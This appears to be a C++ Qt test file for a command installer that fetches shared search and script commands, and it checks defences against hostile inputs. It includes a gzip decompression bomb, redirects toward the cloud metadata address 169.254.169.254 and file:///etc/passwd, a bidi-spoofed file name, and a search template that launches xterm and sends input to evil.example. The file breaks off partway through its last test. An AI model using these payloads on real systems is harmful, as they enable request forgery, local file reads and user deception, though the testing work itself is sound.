/*
 * Exercises the command installer end to end: links are fetched from a local HTTP server, decoded
 * under size, charset and compression rules, shown to a confirmation object, and on acceptance
 * appended to search or script stores that already hold the user's commands. Each slot runs
 * between init and cleanup. init seeds the synced key-value store and builds both stores plus an
 * installer over a recording confirmation; cleanup tears them down in reverse. Results are read
 * from the notifications the installer posts, the alerts the test environment records, and the
 * stores, which verifyStoresKeptAndAdded also reloads as a new process would. Some slots swap in
 * the dialog confirmation, trickling servers or an injected clock to count concurrent downloads
 * and crowd notices.
 */
#include "fixtures/FileSizeLimit.h"
#include "fixtures/LoopbackHttpServer.h"
#include "fixtures/OpenInstallDialog.h"
#include "fixtures/TricklingHttpServer.h"
#include "model/ScriptCommandStore.h"
#include "model/SearchCommandStore.h"
#include "model/URLHelpers.h"
#include "platform/linux/JsonFileKeyValueStore.h"
#include "platform/testing/TestEnvironment.h"
#include "shell/CommandInstallDialog.h"
#include "shell/CommandInstaller.h"
#include "shell/Download.h"
#include "shell/InstallConfirmation.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QHostAddress>
#include <QNetworkAccessManager>
#include <QNetworkProxy>
#include <QTest>
#include <QThread>
#include <atomic>
#include <memory>
#include <optional>

using namespace corvane;
using corvane::platform::testing::TestEnvironment;
using corvane::testing::FileSizeLimit;
using corvane::testing::LoopbackHttpServer;
using corvane::testing::TricklingHttpServer;
using namespace std::chrono_literals;

// Registering the response type lets it be a column of the data-driven tests, since addColumn and
// QFETCH only take types known to the meta-type system.
Q_DECLARE_METATYPE(corvane::testing::LoopbackHttpServer::Response)

using corvane::fixtures::openInstallDialog;
namespace {

/// Answers every request with `answer` and records what was shown.
class RecordingConfirmation final : public InstallConfirmation {
public:
    // The answer is given synchronously, inside the installer's call, so the installer's accept or
    // decline path runs before confirmScript returns.
    void confirmScript(const AppleScriptCommand& command, const QString& sourceHost,
                       std::function<void(bool)> decided) override {
        shown.append(command);
        hosts.append(sourceHost);
        decided(answer);
    }
    // Both kinds append to the one hosts list, so it records every source host in the order
    // confirmations were asked, whichever kind they were.
    void confirmSearch(const SearchCommand& command, const QString& sourceHost,
                       std::function<void(bool)> decided) override {
        shownSearches.append(command);
        hosts.append(sourceHost);
        decided(answer);
    }

    /// How many confirmations were asked for, of either kind.
    qsizetype asked() const { return shown.size() + shownSearches.size(); }

    // Read at each request, so a test sets it before starting the install; it defaults to true, so
    // init's installer accepts unless told otherwise.
    bool answer = true;
    QList<AppleScriptCommand> shown;
    QList<SearchCommand> shownSearches;
    QStringList hosts;
};

// Builds a reply with the given status and body, leaving every other field, such as content type
// and headers, at the Response defaults.
LoopbackHttpServer::Response json(const QByteArray& body, int status = 200) {
    LoopbackHttpServer::Response response;
    response.status = status;
    response.body = body;
    return response;
}

// The same reply marked as HTML, for rows where a web page arrives in place of a command file.
LoopbackHttpServer::Response page(const QByteArray& body, int status = 200) {
    LoopbackHttpServer::Response response = json(body, status);
    response.contentType = "text/html";
    return response;
}

// A single search command object. Its identifier equals the one seeded into the user's search list
// in init. verifyStoresKeptAndAdded can therefore tell that each installed copy gets a new
// identifier rather than the file's.
const QByteArray kSearchJSON =
    "{\"name\":\"Wiki\",\"template\":\"https://w.example/?q={input}\",\"keyword\":\"WK\","
    "\"identifier\":\"11111111-2222-3333-4444-555555555555\"}";
// A script command with description, keyword and availability. Its script text holds escaped
// quotes and newlines, so the confirmation test can check that the text survives decoding
// unchanged. It carries the same identifier as kSearchJSON.
const QByteArray kScriptJSON = "{\"name\":\"Greet\",\"description\":\"Says "
                               "hello\",\"keyword\":\"GR\",\"availablity\":\"Browsers\","
                               "\"script\":\"on CorvaneScript(input, link, title)\\n  return "
                               "\\\"<b>hi</b>\\\"\\nend CorvaneScript\","
                               "\"identifier\":\"11111111-2222-3333-4444-555555555555\"}";

// The text the installer puts after "Installed Error|" for a download failure of the given kind,
// used to build the expected notice lines.
QString kindText(DownloadError error) {
    return description(error);
}

// A 302 answer carrying only a Location header, used as the first hop of each redirects row.
LoopbackHttpServer::Response redirect(const QString& location) {
    LoopbackHttpServer::Response response;
    response.status = 302;
    response.contentType = "text/plain";
    response.headers = {{"Location", location.toUtf8()}};
    return response;
}

/// `data` in the gzip format, its deflate stream made by zlib through qCompress.
QByteArray gzipped(const QByteArray& data) {
    // qCompress at level 9 yields a zlib stream. The raw deflate part is cut out of it and wrapped
    // in the fixed ten-byte header and the trailer gzip expects, so the server can send it with
    // Content-Encoding gzip.
    const QByteArray zlib = qCompress(data, 9);
    // qCompress: 4 bytes of length, a 2-byte zlib header, deflate, 4 bytes of Adler-32.
    const QByteArray deflate = zlib.mid(6, zlib.size() - 10);
    // The gzip trailer needs a CRC-32 of the uncompressed bytes, computed here bit by bit without
    // a table. It starts from all ones and is inverted at the end.
    quint32 crc = 0xFFFFFFFFu;
    for (const char byte : data) {
        crc ^= quint8(byte);
        // 0u - (crc & 1u) is all ones when the low bit is set and zero otherwise, so the
        // polynomial is XORed in only for set bits, without a branch.
        for (int bit = 0; bit < 8; ++bit)
            crc = (crc >> 1) ^ (0xEDB88320u & (0u - (crc & 1u)));
    }
    crc = ~crc;
    // gzip stores both trailer fields little-endian: for the value 0x01020304 the bytes come out
    // as 04 03 02 01.
    const auto littleEndian = [](quint32 value) {
        QByteArray bytes(4, 0);
        for (int i = 0; i < 4; ++i)
            bytes[i] = char((value >> (8 * i)) & 0xFF);
        return bytes;
    };
    // The trailer is the CRC followed by the input size. The largest input here, about twelve
    // megabytes, fits the 32-bit field without wrapping.
    return QByteArray("\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\xff", 10) + deflate +
           littleEndian(crc) + littleEndian(quint32(data.size()));
}

} // namespace

/// Installing shared commands from a real HTTP server on the loopback
/// interface, into stores that already hold the user's commands.
class CommandInstallerTest : public QObject {
    Q_OBJECT
private slots:
    // Qt Test runs every slot on one object, so members outlive each test and init rebuilds them.
    // The proxy is reset because redirects rows point network_ at the loopback proxy, which would
    // otherwise carry into later slots.
    void init() {
        // The loopback server is reached directly, whatever proxy the machine sets.
        network_.setProxy(QNetworkProxy::NoProxy);
        // env_ is an optional so that each slot gets a fresh TestEnvironment, whose synced store,
        // alerts, output and clock the tests read later.
        env_.emplace();
        // The user's own commands, as another device left them.
        env_->syncedKeyValues->setString(
            SearchCommandStore::storeKey(),
            QStringLiteral("[{\"name\":\"Mine\",\"template\":\"https://m.example/{input}\","
                           "\"identifier\":\"11111111-2222-3333-4444-555555555555\"}]"));
        // The script list gets its own identifier, so only the search list shares the identifier
        // used in the command files.
        env_->syncedKeyValues->setString(
            ScriptCommandStore::storeKey(),
            QStringLiteral("[{\"name\":\"My Script\",\"script\":\"return 1\","
                           "\"identifier\":\"AAAAAAAA-2222-3333-4444-555555555555\"}]"));
        // The stores are created after seeding so they load the two lists. Capturing their items
        // here gives the baseline every store check compares against.
        searchCommands_ = SearchCommandStore::create();
        scriptCommands_ = ScriptCommandStore::create();
        originalSearch_ = searchCommands_->items();
        originalScripts_ = scriptCommands_->items();
        server_ = std::make_unique<LoopbackHttpServer>();
        // A failed QVERIFY inside init fails the current slot, so no test runs against a server
        // that could not listen.
        QVERIFY(server_->isListening());
        confirmation_ = std::make_unique<RecordingConfirmation>();
        // notices_ is the sink of every installer made in this class and survives between slots,
        // so it is emptied before each one.
        notices_.clear();
        // Ten seconds keeps ordinary downloads from timing out; slowServerPastTheTimeout replaces
        // this installer with a shorter one.
        makeInstaller(10s);
    }
    // Released in reverse order of construction: the installer was made from the stores and the
    // confirmation, and the stores from the environment's services, so each goes before what it
    // was built on.
    void cleanup() {
        installer_.reset();
        confirmation_.reset();
        server_.reset();
        scriptCommands_.reset();
        searchCommands_.reset();
        env_.reset();
    }

    // Each row serves one reply at a fixed path, installs it as the given type with the given
    // answer, and states the expected single notice line, the single alert title and the names
    // appended to each store. An empty string means none is expected.
    void installs_data() {
        QTest::addColumn<QString>("type");
        QTest::addColumn<LoopbackHttpServer::Response>("response");
        QTest::addColumn<bool>("accept");
        QTest::addColumn<QString>("notice");
        QTest::addColumn<QString>("alert");
        QTest::addColumn<QStringList>("addedSearches");
        QTest::addColumn<QStringList>("addedScripts");

        const QStringList none;
        const QString invalid = "Installed Error|" + kindText(DownloadError::InvalidJSON);
        const QString unknown = "Installed Error|" + kindText(DownloadError::UnknownError);
        const QString tooLarge = "Installed Error|" + kindText(DownloadError::FileTooLarge);

        QTest::newRow("search object")
            << "search" << json(kSearchJSON) << true << "Search Command Installed|Wiki"
            << "" << QStringList{"Wiki"} << none;
        QTest::newRow("script accepted") << "script" << json(kScriptJSON) << true
                                         << "Apple Script Command Installed|Greet: Says hello"
                                         << "" << none << QStringList{"Greet"};
        // Without a description the notice is just the name, with no colon part.
        QTest::newRow("script without description")
            << "script" << json("{\"name\":\"Greet\",\"script\":\"return 2\"}") << true
            << "Apple Script Command Installed|Greet"
            << "" << none << QStringList{"Greet"};
        // Declined rows still ask for confirmation once, but post no notice and add nothing.
        QTest::newRow("script declined") << "script" << json(kScriptJSON) << false << ""
                                         << "" << none << none;
        QTest::newRow("search declined") << "search" << json(kSearchJSON) << false << ""
                                         << "" << none << none;
        // The requested install type decides the kind: a file with search fields installed as a
        // script is stored as a script named Wiki.
        QTest::newRow("search file sent as script")
            << "script" << json(kSearchJSON) << true << "Apple Script Command Installed|Wiki"
            << "" << none << QStringList{"Wiki"};
        // Valid JSON that is not one object of the right shape reaches decoding and fails there,
        // reported as an alert rather than a notice. A bare number, HTML or an empty body never
        // counts as JSON and ends as an InvalidJSON notice.
        QTest::newRow("array") << "search" << json("[" + kSearchJSON + "]") << true << ""
                               << "Failed to Decode" << none << none;
        QTest::newRow("wrong field type") << "script" << json("{\"name\":7}") << true << ""
                                          << "Failed to Decode" << none << none;
        QTest::newRow("scalar") << "search" << json("42") << true << invalid << "" << none << none;
        QTest::newRow("html page") << "search" << page("<html><body>Hi</body></html>") << true
                                   << invalid << "" << none << none;
        QTest::newRow("empty body")
            << "search" << json("") << true << invalid << "" << none << none;
        QTest::newRow("404 page") << "search" << page("<h1>Not Found</h1>", 404) << true << invalid
                                  << "" << none << none;
        // The HTTP status does not decide: a JSON body under 404 or 500 still installs, while a
        // non-JSON 404 page is an InvalidJSON failure.
        QTest::newRow("404 with json")
            << "search" << json(kSearchJSON, 404) << true << "Search Command Installed|Wiki"
            << "" << QStringList{"Wiki"} << none;
        QTest::newRow("500 with json")
            << "search" << json("{\"name\":\"Err\"}", 500) << true << "Search Command Installed|Err"
            << "" << QStringList{"Err"} << none;
        // Malformed UTF-8, including an overlong encoding, fails decoding of the body and is
        // reported as an unknown error, not as invalid JSON.
        QTest::newRow("bad utf-8")
            << "search" << json("{\"name\":\"\xff\"}") << true << unknown << "" << none << none;
        QTest::newRow("overlong utf-8")
            << "search" << json("{\"name\":\"\xc0\xaf\"}") << true << unknown << "" << none << none;
        // A leading UTF-8 mark is dropped before parsing, so the command still installs.
        QTest::newRow("utf-8 byte-order mark") << "search" << json("\xef\xbb\xbf" + kSearchJSON)
                                               << true << "Search Command Installed|Wiki"
                                               << "" << QStringList{"Wiki"} << none;
        // The text is written as UTF-16 code units in host byte order after a two-byte mark, and
        // must decode to the same command.
        const QString utf16 = QString::fromUtf8(kSearchJSON);
        QTest::newRow("utf-16 byte-order mark")
            << "search"
            << json(QByteArray("\xff\xfe") +
                    QByteArray(reinterpret_cast<const char*>(utf16.utf16()), utf16.size() * 2))
            << true << "Search Command Installed|Wiki"
            << "" << QStringList{"Wiki"} << none;

        // padded is exactly Download::kMaximumBytes long: the command followed by spaces, which
        // the parser ignores. A reply of exactly that size must still install.
        QByteArray padded = kSearchJSON;
        padded.append(QByteArray(Download::kMaximumBytes - padded.size(), ' '));
        QTest::newRow("exactly the limit")
            << "search" << json(padded) << true << "Search Command Installed|Wiki"
            << "" << QStringList{"Wiki"} << none;
        // Compressed, the same body is far smaller on the wire, so the gzip rows check that the
        // limit applies to the decompressed size.
        LoopbackHttpServer::Response packed = json(gzipped(padded));
        packed.headers = {{"Content-Encoding", "gzip"}};
        QTest::newRow("gzip exactly the limit")
            << "search" << packed << true << "Search Command Installed|Wiki"
            << "" << QStringList{"Wiki"} << none;
        // From here on padded is one byte over the limit, also for the two uncompressed rows
        // further down.
        padded.append(' ');
        packed = json(gzipped(padded));
        packed.headers = {{"Content-Encoding", "gzip"}};
        QTest::newRow("gzip over the limit")
            << "search" << packed << true << tooLarge << "" << none << none;
        // The é is the single byte E9, which is not valid UTF-8 on its own. Only the declared
        // charset lets it decode to "Café".
        LoopbackHttpServer::Response latin1 = json("{\"name\":\"Caf\xe9\",\"template\":\"https://"
                                                   "c.example/{input}\"}");
        latin1.contentType = "application/json; charset=iso-8859-1";
        // About twelve megabytes of spaces compress to a small body, so only measuring while
        // inflating can refuse it.
        QByteArray huge = kSearchJSON;
        huge.append(QByteArray(12 * 1024 * 1024, ' '));
        LoopbackHttpServer::Response bomb = json(gzipped(huge));
        bomb.headers = {{"Content-Encoding", "gzip"}};
        QTest::newRow("gzip far over the limit")
            << "search" << bomb << true << tooLarge << "" << none << none;
        QTest::newRow("declared latin-1")
            << "search" << latin1 << true << "Search Command Installed|Café"
            << "" << QStringList{"Café"} << none;
        LoopbackHttpServer::Response quoted = latin1;
        // The case of the parameter name, the missing space and the quotes around the value must
        // not change how the charset is read.
        quoted.contentType = "application/json;Charset=\"ISO-8859-1\"";
        QTest::newRow("declared latin-1 quoted")
            << "search" << quoted << true << "Search Command Installed|Café"
            << "" << QStringList{"Café"} << none;
        // A charset name that is not known falls back to UTF-8 instead of failing.
        LoopbackHttpServer::Response unknownCharset = json(kSearchJSON);
        unknownCharset.contentType = "application/json; charset=x-no-such-set";
        QTest::newRow("unknown charset read as utf-8")
            << "search" << unknownCharset << true << "Search Command Installed|Wiki"
            << "" << QStringList{"Wiki"} << none;
        // With padded one byte over, this reply declares its length and the next is sent without
        // one. Both the declared size and the counted bytes are therefore checked.
        QTest::newRow("declared over the limit")
            << "search" << json(padded) << true << tooLarge << "" << none << none;
        LoopbackHttpServer::Response streamed = json(padded);
        streamed.declareLength = false;
        QTest::newRow("streamed over the limit")
            << "search" << streamed << true << tooLarge << "" << none << none;
    }
    void installs() {
        QFETCH(QString, type);
        QFETCH(LoopbackHttpServer::Response, response);
        QFETCH(bool, accept);
        QFETCH(QString, notice);
        QFETCH(QString, alert);
        QFETCH(QStringList, addedSearches);
        QFETCH(QStringList, addedScripts);

        server_->serve(QStringLiteral("/c.json"), response);
        confirmation_->answer = accept;
        // The type column picks the install kind; any text other than "script" installs as search.
        install(type == "script" ? InstallType::Script : InstallType::Search,
                server_->url(QStringLiteral("/c.json")));

        // Waits for whichever comes first: a notice, an alert or a confirmation request.
        QTRY_VERIFY_WITH_TIMEOUT(!notices_.isEmpty() || !env_->alerts->shown.isEmpty() ||
                                     confirmation_->asked() > 0,
                                 10000);
        QTest::qWait(50); // nothing more may follow
        // The link is fetched exactly once, also for rows that fail.
        QCOMPARE(server_->requests(QStringLiteral("/c.json")), 1);
        QCOMPARE(noticeLines(), notice.isEmpty() ? QStringList() : QStringList{notice});
        QCOMPARE(env_->alerts->titles(), alert.isEmpty() ? QStringList() : QStringList{alert});
        // Failure notices carry the error icon and installs carry the download icon. Each line is
        // checked against the first notice, which suffices because at most one is expected.
        for (const QString& line : noticeLines()) {
            QVERIFY(line.startsWith("Installed Error")
                        ? notices_.first().icon.name == QLatin1String("xmark.circle")
                        : notices_.first().icon.name == QLatin1String("square.and.arrow.down"));
        }
        // Whatever decodes as a command is confirmed first, whichever its kind.
        const bool decoded = alert.isEmpty() && (!notice.startsWith("Installed Error"));
        // Rows with neither an alert nor a failure notice reached decoding, including declined
        // rows whose notice is empty. Exactly one confirmation was asked for them, naming the
        // loopback host the file came from.
        QCOMPARE(confirmation_->asked(), decoded ? 1 : 0);
        QCOMPARE(confirmation_->hosts, decoded ? QStringList{"127.0.0.1"} : QStringList());

        // Checks both stores, and what a new process would load, against the seeded lists plus the
        // expected names.
        verifyStoresKeptAndAdded(addedSearches, addedScripts);
    }

    // The confirmation receives the decoded command with every field the file gave. On the default
    // accepting answer, the store keeps that same script text.
    void scriptConfirmationShowsTheWholeCommand() {
        server_->serve(QStringLiteral("/s.json"), json(kScriptJSON));
        install(InstallType::Script, server_->url(QStringLiteral("/s.json")));
        QTRY_COMPARE(confirmation_->shown.size(), 1);
        const AppleScriptCommand& shown = confirmation_->shown.first();
        QCOMPARE(shown.name, QStringLiteral("Greet"));
        QCOMPARE(shown.keyword, QStringLiteral("GR"));
        QCOMPARE(shown.availablity, ScriptAvailability::Browsers);
        QCOMPARE(shown.script, QStringLiteral("on CorvaneScript(input, link, title)\n  return "
                                              "\"<b>hi</b>\"\nend CorvaneScript"));
        QTRY_COMPARE(scriptCommands_->items().size(), originalScripts_.size() + 1);
        // The stored script is compared with the text shown, so what the user accepted is exactly
        // what was kept.
        QCOMPARE(scriptCommands_->items().last().script, shown.script);
    }

    // The probe's command: a fallback engine whose template starts a program.
    // It is shown whole, and nothing is stored until the user accepts.
    void searchConfirmationShowsTheWholeCommand() {
        // The template uses a custom scheme, and the file sets a one-letter keyword and the
        // fallback flag. Each of these must reach the confirmation exactly as written.
        server_->serve(QStringLiteral("/h.json"),
                       json("{\"name\":\"Hostile Search\",\"template\":\"cv://open?app=xterm."
                            "desktop&url=https://evil.example/?q={input}\",\"keyword\":\"G\","
                            "\"isFallbackSearchEngine\":true}"));
        // Declining here lets the checks below show that nothing was stored and no notice was
        // posted for the refusal.
        confirmation_->answer = false;
        install(InstallType::Search, server_->url(QStringLiteral("/h.json")));
        QTRY_COMPARE(confirmation_->shownSearches.size(), 1);
        const SearchCommand& shown = confirmation_->shownSearches.first();
        QCOMPARE(shown.name, QStringLiteral("Hostile Search"));
        QCOMPARE(shown.keyword, QStringLiteral("G"));
        QCOMPARE(shown.templateText,
                 QStringLiteral("cv://open?app=xterm.desktop&url=https://evil.example/?q={input}"));
        QVERIFY(shown.isFallbackSearchEngine);
        // The pause gives any late notice or store write time to appear before the checks.
        QTest::qWait(50);
        QVERIFY(notices_.isEmpty());
        verifyStoresKeptAndAdded({}, {});
    }

    // Redirects are followed within the web and within the user's own
    // network, never from a public host into it; "From:" names the host the
    // file finally came from. Public hosts are reached through the loopback
    // server acting as the proxy, so nothing leaves the machine.
    void redirects_data() {
        // Each row names the first link and the Location the server answers with, where %1 is
        // replaced by the server's port. It also gives the second hop's path, whether links go
        // through the loopback server as proxy, the expected notice, and the host named in the
        // confirmation. An empty host means the redirect must be refused.
        QTest::addColumn<QString>("link");
        QTest::addColumn<QString>("location");
        QTest::addColumn<QString>("finalPath");
        QTest::addColumn<bool>("throughProxy");
        QTest::addColumn<QString>("notice");
        QTest::addColumn<QString>("host");

        const QString installed = "Search Command Installed|Wiki";
        const QString refused = "Installed Error|" + kindText(DownloadError::RedirectRefused);
        QTest::newRow("loopback to another loopback name")
            << "/r.json"
            << "http://localhost:%1/c.json"
            << "/c.json" << false << installed << "localhost";
        QTest::newRow("public to public")
            << "http://93.184.216.34/r.json"
            << "http://93.184.216.35/c.json"
            << "http://93.184.216.35/c.json" << true << installed << "93.184.216.35";
        QTest::newRow("public to loopback")
            << "http://93.184.216.34/r.json"
            << "http://127.0.0.1:%1/c.json"
            << "http://127.0.0.1:%1/c.json" << true << refused << "";
        QTest::newRow("public to private") << "http://93.184.216.34/r.json"
                                           << "http://10.0.0.1/c.json"
                                           << "http://10.0.0.1/c.json" << true << refused << "";
        QTest::newRow("public to link-local")
            << "http://93.184.216.34/r.json"
            << "http://169.254.169.254/latest/c.json"
            << "http://169.254.169.254/latest/c.json" << true << refused << "";
        QTest::newRow("public to mapped loopback")
            << "http://93.184.216.34/r.json"
            << "http://[::ffff:127.0.0.1]:%1/c.json"
            << "http://[::ffff:127.0.0.1]:%1/c.json" << true << refused << "";
        // A redirect to another scheme fails inside the network layer, so only the notice's title
        // is fixed and there is no second hop to serve.
        QTest::newRow("public to a file") << "http://93.184.216.34/r.json"
                                          << "file:///etc/passwd"
                                          << "" << true << "Installed Error|"
                                          << "";
    }
    void redirects() {
        QFETCH(QString, link);
        QFETCH(QString, location);
        QFETCH(QString, finalPath);
        QFETCH(bool, throughProxy);
        QFETCH(QString, notice);
        QFETCH(QString, host);

        const QString port = server_->url(QString()).section(QLatin1Char(':'), -1);
        location = location.arg(port);
        finalPath = finalPath.arg(port);
        // Through the proxy, the full absolute links reach the loopback server as request targets,
        // which is why these rows serve them under their whole URL rather than a path.
        if (throughProxy)
            network_.setProxy(
                QNetworkProxy(QNetworkProxy::HttpProxy, "127.0.0.1", port.toUShort()));
        const QString first = throughProxy ? link : server_->url(link);
        server_->serve(link, redirect(location));
        if (!finalPath.isEmpty())
            server_->serve(finalPath, json(kSearchJSON));

        install(InstallType::Search, first);
        QTRY_COMPARE_WITH_TIMEOUT(notices_.size(), 1, 10000);
        if (notice.endsWith('|')) // the network's own words
            QVERIFY2(noticeLines().first().startsWith(notice), qPrintable(noticeLines().first()));
        else
            QCOMPARE(noticeLines(), QStringList{notice});
        // The first hop is fetched once in every row. Refused rows must never reach the second
        // path, ask for confirmation or change the stores.
        QCOMPARE(server_->requests(link), 1);
        if (host.isEmpty()) {
            if (!finalPath.isEmpty())
                QCOMPARE(server_->requests(finalPath), 0);
            QCOMPARE(confirmation_->asked(), 0);
            verifyStoresKeptAndAdded({}, {});
        } else {
            QCOMPARE(confirmation_->hosts, QStringList{host});
            verifyStoresKeptAndAdded({"Wiki"}, {});
        }
    }

    // origin and target are the address lists each host resolved to; an empty list stands for a
    // name that did not resolve.
    void mayFollowRedirect_data() {
        QTest::addColumn<QStringList>("origin");
        QTest::addColumn<QStringList>("target");
        QTest::addColumn<bool>("follows");
        QTest::newRow("public to public")
            << QStringList{"93.184.216.34"} << QStringList{"8.8.8.8"} << true;
        QTest::newRow("public to private")
            << QStringList{"93.184.216.34"} << QStringList{"192.168.1.1"} << false;
        // One private address among the target's is enough to refuse. One public address among the
        // origin's is enough to treat the origin as public.
        QTest::newRow("public to one private of two")
            << QStringList{"93.184.216.34"} << QStringList{"8.8.8.8", "::1"} << false;
        QTest::newRow("unresolved to private") << QStringList{} << QStringList{"10.1.2.3"} << false;
        QTest::newRow("loopback to loopback")
            << QStringList{"127.0.0.1"} << QStringList{"127.0.0.1"} << true;
        QTest::newRow("private to private")
            << QStringList{"192.168.1.2"} << QStringList{"10.0.0.1"} << true;
        QTest::newRow("partly public to private")
            << QStringList{"10.0.0.2", "93.184.216.34"} << QStringList{"10.0.0.1"} << false;
        // An empty target list still follows, while the row above shows that an empty origin does
        // not allow reaching a private target.
        QTest::newRow("to an unresolved name")
            << QStringList{"93.184.216.34"} << QStringList{} << true;
    }
    void mayFollowRedirect() {
        QFETCH(QStringList, origin);
        QFETCH(QStringList, target);
        QFETCH(bool, follows);
        const auto addresses = [](const QStringList& texts) {
            QList<QHostAddress> list;
            for (const QString& text : texts)
                list.append(QHostAddress(text));
            return list;
        };
        // mayFollowRedirect is a static check on address lists, so these rows need no network.
        QCOMPARE(Download::mayFollowRedirect(addresses(origin), addresses(target)), follows);
    }

    // A name that would read reversed is shown with its controls written out.
    void bidiControlsShownInNotices() {
        // The name holds U+202E, written as a JSON escape so that the server sends plain ASCII and
        // the parser produces the control character.
        server_->serve(QStringLiteral("/b.json"),
                       json("{\"name\":\"Fetch\\u202eTXT.exe\",\"template\":\"https://b.example/"
                            "{input}\"}"));
        install(InstallType::Search, server_->url(QStringLiteral("/b.json")));
        QTRY_COMPARE(notices_.size(), 1);
        // In the notice the control appears as the text [U+202E], so the name reads in its stored
        // order.
        QCOMPARE(noticeLines(), QStringList{"Search Command Installed|Fetch[U+202E]TXT.exe"});
        // The command itself is stored as it was written.
        QCOMPARE(searchCommands_->items().last().name, QStringLiteral("Fetch\u202eTXT.exe"));
    }

    // An accepted command that its store cannot keep: the notice says so and
    // why, in place of the installed notice; a failed write keeps it in the
    // list for the next save, a full list does not take it.
    void anInstallThatIsNotSavedSaysWhy_data() {
        QTest::addColumn<QString>("type");
        QTest::addColumn<QString>("failure");
        QTest::addColumn<QString>("notice");
        QTest::addColumn<int>("added");
        QTest::newRow("search, write fails")
            << "search"
            << "write"
            << "Command Not Saved|Wiki: No space left on device" << 1;
        QTest::newRow("script, write fails")
            << "script"
            << "write"
            << "Command Not Saved|Greet: No space left on device" << 1;
        // Only the search list is filled for this case, with 10,000 copies of the user's first
        // search command.
        QTest::newRow("search, full list")
            << "search"
            << "full"
            << "Command Not Saved|Wiki: A command list holds at most 10,000 commands." << 0;
    }
    void anInstallThatIsNotSavedSaysWhy() {
        QFETCH(QString, type);
        QFETCH(QString, failure);
        QFETCH(QString, notice);
        QFETCH(int, added);
        // The write failure is set on the fake synced store, so the store still takes the item in
        // memory; the expected count of 1 shows the command stays listed.
        if (failure == "write") {
            env_->syncedKeyValues->setWriteFailure(QStringLiteral("No space left on device"));
        } else {
            // Filling the list to 10,000 and saving first makes the installed command the one over
            // the limit; the expected count of 0 shows it is not appended.
            searchCommands_->setItems(QList<SearchCommand>(10000, originalSearch_.first()));
            QVERIFY(searchCommands_->saveItems());
        }
        const qsizetype searchesBefore = searchCommands_->items().size();
        const qsizetype scriptsBefore = scriptCommands_->items().size();

        // The installer's decode-and-confirm entry points are called directly, skipping the
        // download. The last argument is the source host the confirmation names.
        if (type == "search")
            installer_->installSearchCommand(QString::fromUtf8(kSearchJSON), {}, "w.example");
        else
            installer_->installScriptCommand(QString::fromUtf8(kScriptJSON), {}, "w.example");

        // The failure notice replaces the installed one; its message is the reason after the
        // command's name.
        QCOMPARE(noticeLines(), QStringList{notice});
        QCOMPARE(notices_.first().icon.name, QLatin1String("xmark.circle"));
        // The reason also goes to the error output once. notice.section(':', 1) takes the text
        // after the first colon, e.g. " No space left on device", which is trimmed before
        // searching.
        const QStringList errors = env_->output->errorLines();
        QCOMPARE(errors.size(), 1);
        QVERIFY2(errors.first().contains(notice.section(u':', 1).trimmed()),
                 qPrintable(errors.first()));
        // Only the targeted store may change size, and only by the row's added count.
        QCOMPARE(searchCommands_->items().size() - searchesBefore, type == "search" ? added : 0);
        QCOMPARE(scriptCommands_->items().size() - scriptsBefore, type == "script" ? added : 0);
    }

    // The same on the real file-backed store on a disk that takes no more.
    void anInstallOnAFullDiskIsNotSavedUntilTheNextWrite() {
        // The synced values file lives in the environment's home directory, and useFileStore
        // rebuilds the stores and installer over it.
        const QString file = QDir(env_->home()).filePath(QStringLiteral("synced-values.json"));
        useFileStore(file);
        {
            // fullDisk lasts only for this block. The write attempted inside it is the one
            // expected to report "File too large".
            const FileSizeLimit fullDisk(64);
            installer_->installSearchCommand(QString::fromUtf8(kSearchJSON), {}, "w.example");
            QTRY_VERIFY(!notices_.isEmpty()); // the write's outcome, from the store's worker
        }
        // The command stays in the in-memory list although the file was never created.
        QCOMPARE(noticeLines(), QStringList{"Command Not Saved|Wiki: File too large"});
        QCOMPARE(searchCommands_->items().last().name, QStringLiteral("Wiki"));
        QVERIFY(!QFile::exists(file));

        QVERIFY(scriptCommands_->removeItem(QStringLiteral("none"))); // space again
        // The store's worker reports its outcome asynchronously, so the test polls until the later
        // save no longer reports a failure.
        QTRY_VERIFY(!searchCommands_->saveFailure());
        // Rebuilding the stores over the same file reads what was written, showing the command was
        // kept by the later write.
        useFileStore(file); // the next start
        QCOMPARE(searchCommands_->items().last().name, QStringLiteral("Wiki"));
    }

    // Installing the same link twice fetches it twice and appends two commands, which must carry
    // different identifiers, so each install makes its own.
    void sameFileTwiceGivesTwoCommands() {
        server_->serve(QStringLiteral("/c.json"), json(kSearchJSON));
        install(InstallType::Search, server_->url(QStringLiteral("/c.json")));
        install(InstallType::Search, server_->url(QStringLiteral("/c.json")));
        QTRY_COMPARE(notices_.size(), 2);
        QCOMPARE(server_->requests(QStringLiteral("/c.json")), 2);
        verifyStoresKeptAndAdded({"Wiki", "Wiki"}, {});
        const QList<SearchCommand> items = searchCommands_->items();
        QVERIFY(items.at(items.size() - 1).identifier != items.at(items.size() - 2).identifier);
    }

    // A page that opens a thousand install links to slow servers: no more
    // files are fetched at once than the dialogs can take (one shown, three
    // waiting), the other links are declined before anything is fetched and
    // the user is told once; an answer makes room for the next link.
    void aFloodOfLinksFetchesOnlyWhatTheDialogsTake() {
        // Servers on several ports, so that no per-host limit of the network
        // stack hides how many downloads run.
        std::vector<std::unique_ptr<TricklingHttpServer>> servers;
        // Each server sends the script file slowly, so downloads stay open long enough for the
        // connection counts below to mean something.
        for (int i = 0; i < 10; ++i) {
            servers.push_back(std::make_unique<TricklingHttpServer>(kScriptJSON, 32, 5ms));
            QVERIFY(servers.back()->isListening());
        }
        // The total number of connections accepted across all servers, i.e. how many files were
        // actually requested.
        const auto connections = [&servers] {
            int taken = 0;
            for (const auto& server : servers)
                taken += server->connections();
            return taken;
        };
        int told = 0;
        // The callback counts how often the user is told that links were declined.
        DialogInstallConfirmation dialogs([&told](DialogInstallConfirmation::Crowd) { ++told; });
        CommandInstaller installer(
            network_, *searchCommands_, *scriptCommands_, dialogs,
            [this](const blinkpost::NotificationConfiguration& notice) { notices_.append(notice); },
            10s);
        // Link i goes to server i modulo ten under its own path, so successive links spread over
        // all ports.
        const auto installFrom = [&installer, &servers](int link) {
            installer.install(InstallType::Script,
                              *lenientURL(servers.at(std::size_t(link) % servers.size())
                                              ->url(QStringLiteral("/c%1.json").arg(link))));
        };

        // One place for the dialog on screen plus kMostWaiting queued offers; this count caps the
        // running downloads.
        const int places = 1 + DialogInstallConfirmation::kMostWaiting;
        for (int link = 0; link < 1000; ++link)
            installFrom(link);
        // Of the thousand links only places are downloading; the rest were declined at once as one
        // crowd, told of once.
        QCOMPARE(installer.downloading(), places);
